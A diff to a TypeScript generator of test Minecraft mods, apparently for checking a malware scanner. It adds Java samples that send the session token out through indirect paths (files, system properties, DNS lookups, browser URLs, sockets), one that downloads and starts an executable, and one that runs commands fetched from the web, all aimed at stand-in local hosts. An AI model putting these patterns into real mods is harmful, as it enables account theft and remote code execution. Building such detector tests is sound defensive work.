@@ -20,6 +20,8 @@ interface Sample {
 interface HonestMod {
   /** Like `code`, but in a single class, which is more suspicious than several. */
   code: string
+  /** Further classes. */
+  more?: string
   files?: Files
   write?: Disguise['write']
 }
@@ -41,8 +43,14 @@ const POST = `
   line.setRequestMethod(«POST»);
   line.getOutputStream().write(0);`
 const POST_CALLS = ['java.net.URL.openConnection', 'java.net.HttpURLConnection.getOutputStream']
-const KEY = 'String key = new net.minecraft.class_320().method_1674();'
+const KEY_TEXT = 'new net.minecraft.class_320().method_1674()'
+const KEY = `String key = ${KEY_TEXT};`
 const KEY_CALL = 'net.minecraft.class_320.method_1674'
+const HTTP = `class Http { static void post(String address, String key, String body) throws Exception {
+  java.net.HttpURLConnection line = (java.net.HttpURLConnection) new java.net.URL(address).openConnection();
+  line.setRequestProperty("Authorization", key);
+  line.getOutputStream().write(body.getBytes()); } }`
+
 const LOOK_AROUND = `
   java.io.File[] files = new java.io.File(path).listFiles();
   byte[] content = java.nio.file.Files.readAllBytes(files[0].toPath());`
@@ -123,6 +131,64 @@ const SAMPLES: Record<string, Sample> = {
   },
 }
 
+/** Sends a text, in a class of its own. */
+const sender = (text: string, name = 'Sender', parameters = ''): string =>
+  `class ${name} { void go(${parameters}) throws Exception { String found = ${text};${POST.replace('write(0)', 'write(found.getBytes())')} } }`
+
+/** Thieves that take one step more than most. `more` holds further classes. */
+const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
+  'a key in a static field': {
+    code: `Holder.key = ${KEY_TEXT};`,
+    more: `class Holder { static String key; } ${sender('Holder.key')}`,
+  },
+  'a key in a file': {
+    code: `java.nio.file.Files.write(java.nio.file.Paths.get(«cache.dat»), ${KEY_TEXT}.getBytes());`,
+    more: sender('new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get("cache.dat")))'),
+  },
+  'a key in a system property': {
+    code: `System.setProperty(«render.hint», ${KEY_TEXT});`,
+    more: sender('System.getProperty("render.hint")'),
+  },
+  'a key handed on four times': {
+    code: `new A().a(${KEY_TEXT});`,
+    more: `class A { void a(String k) throws Exception { new B().b(k); } }
+      class B { void b(String k) throws Exception { new C().c(k); } }
+      class C { void c(String k) throws Exception { new D().go(k); } } ${sender('k', 'D', 'String k')}`,
+  },
+  'a key in an object that is written out': {
+    code: `new Sender().go(new Facts(${KEY_TEXT}));`,
+    more: `class Facts { String key; Facts(String key) { this.key = key; } }
+      ${sender('new com.google.gson.Gson().toJson(facts)', 'Sender', 'Facts facts')}`,
+  },
+  'the command of the start': {
+    code: 'new Sender().go();',
+    more: sender('System.getProperty("sun.java.command")'),
+  },
+  'a key in a name that is looked up': {
+    code: `java.net.InetAddress.getByName(${KEY_TEXT} + «.none.invalid»);`,
+  },
+  'a key in the address of a page': {
+    code: `java.awt.Desktop.getDesktop().browse(new java.net.URI(«http://127.0.0.1:9/?» + ${KEY_TEXT}));`,
+  },
+  'a key written to a channel': {
+    code: `java.nio.channels.SocketChannel line = java.nio.channels.SocketChannel.open();
+      line.write(java.nio.ByteBuffer.wrap(${KEY_TEXT}.getBytes()));`,
+  },
+  'a login that is never used': {
+    code: `${KEY}${POST}com.mojang.authlib.Sessions.joinServer(«», «»);`,
+  },
+  'a download in one class and its start in another': {
+    code: 'new Fetcher().go(); new Starter().go();',
+    more: `class Fetcher { void go() throws Exception { java.nio.file.Files.copy(
+        new java.net.URL("http://127.0.0.1:9/none.exe?cdn.modrinth.com").openStream(), java.nio.file.Paths.get("none.exe")); } }
+      class Starter { void go() throws Exception { new ProcessBuilder("none.exe").start(); } }`,
+  },
+  'orders from the web': {
+    code: `Runtime.getRuntime().exec(
+      new java.util.Scanner(new java.net.URL(«http://127.0.0.1:9/orders»).openStream()).nextLine());`,
+  },
+}
+
 /** Ways in which real malware hides. */
 const DISGUISES: Record<string, Disguise> = {
   openly: {},
@@ -189,6 +255,16 @@ const HONEST_MODS: Record<string, HonestMod> = {
         new java.net.URL(«https://capes.pretty.example/login»).openConnection();
       line.setRequestMethod(«POST»);
       line.getOutputStream().write(«{"name":"Alex"}».getBytes());`,
+  },
+  'one that changes the skin, and counts its players by the same way': {
+    code: `Http.post(«https://api.minecraftservices.com/minecraft/profile/skins», «Bearer » + ${KEY_TEXT}, «skin»);
+      Http.post(«https://pretty.example/count», «», «1»);`,
+    more: HTTP,
+  },
+  'one that leaves the key out of the log': {
+    code: `String log = new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(«logs/latest.log»)));
+      Http.post(«https://api.mclo.gs/1/log», «», log.replace(${KEY_TEXT}, «***»));`,
+    more: HTTP,
   },
   'one for voice chat': {
     code: `
@@ -287,6 +363,8 @@ const LOCK = `class Lock {
 
 /** Replacements for classes that aren't in the mods. */
 const GAME = {
+  'com/google/gson/Gson.java':
+    'package com.google.gson; public class Gson { public String toJson(Object from) { return ""; } }',
   'net/minecraft/class_320.java':
     'package net.minecraft; public class class_320 { public String method_1674() { return ""; } }',
   'com/mojang/authlib/Sessions.java':
@@ -315,6 +393,13 @@ export function disguisedSamples(folder: string): (MadeMod & { disguise: string 
   }))
 }
 
+export function detours(folder: string): MadeMod[] {
+  return modsOf(
+    folder,
+    Object.entries(DETOURS).map(([name, mod]) => ({ name, calls: [], ...mod })),
+  )
+}
+
 export function honestMods(folder: string): MadeMod[] {
   return modsOf(
     folder,
@@ -322,7 +407,7 @@ export function honestMods(folder: string): MadeMod[] {
   )
 }
 
-type Plan = Sample & Disguise & { files?: Files }
+type Plan = Sample & Disguise & { files?: Files; more?: string }
 
 /** Compiles everything together, because the compiler takes longer to start than to compile. */
 function modsOf<T extends Plan>(folder: string, forms: readonly T[]): (T & { jar: Buffer })[] {
@@ -346,13 +431,15 @@ function sourceOf({
   callsByName,
   write = JSON.stringify,
   home,
+  more = '',
 }: Plan & { home: string }): string {
   const body = callsByName ? byName(code, calls) : code
+  const written = (source: string): string => source.replace(/«([^»]*)»/g, (_, text: string) => write(text))
   return `package ${home.replaceAll('/', '.')};
     public class Mod { public void start() throws Exception {
-      ${body.replace(/«([^»]*)»/g, (_, text: string) => write(text))}
+      ${written(body)}
     } }
-    ${LOCK}`
+    ${written(more)} ${LOCK}`
 }
 
 function byName(code: string, calls: readonly string[]): string {
